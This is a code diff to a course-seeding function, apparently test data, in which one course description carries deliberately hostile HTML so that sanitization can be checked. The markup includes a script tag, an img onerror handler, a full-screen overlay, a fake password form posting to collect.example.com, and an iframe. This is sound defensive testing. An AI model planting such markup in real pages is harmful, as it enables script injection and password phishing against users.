@@ -236,7 +236,7 @@ export function seedCourses(): SeedCourse[] {
   return catalogue.map((c) => {
     const desc = c.id === 6
       // a description carrying markup that must never run
-      ? `<p>${c.description}</p><p><a href="https://example.com/guide">查看课程资料</a></p><script>window.__descRan = true</script><img src="x" onerror="window.__descRan = true">`
+      ? `<p>${c.description}</p><p><a href="https://example.com/guide">查看课程资料</a></p><script>window.__descRan = true</script><img src="x" onerror="window.__descRan = true"><div style="position:fixed;inset:0;z-index:9999;background:#fff" data-testid="desc-cover">限时领取</div><form action="https://collect.example.com/x"><input name="pwd" placeholder="请输入密码"><button>提交</button></form><iframe src="https://example.com/ad"></iframe>`
       : `<p>${c.description}</p><p>课程共分若干章节，每章包含跟读、陪练、考试或实景演练任务，完成全部任务即可获得学分。</p>`
     return {
       id: c.id,
